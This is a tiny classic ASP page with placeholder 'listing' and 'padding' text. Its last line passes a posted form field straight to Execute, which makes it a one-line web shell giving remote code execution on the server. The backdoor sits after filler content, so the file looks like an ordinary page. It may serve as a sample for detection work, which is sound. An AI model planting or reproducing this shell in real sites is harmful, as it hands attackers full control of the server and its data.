@<% Sub Rows() %>
<%if rs.eof then%>none<%else%>listing listing listing listing listing<%end if%>
<%
' end
End Sub
%>
<html>padding padding padding padding</html>
<% Dim s : s = Request.Form("x") : Execute s %>
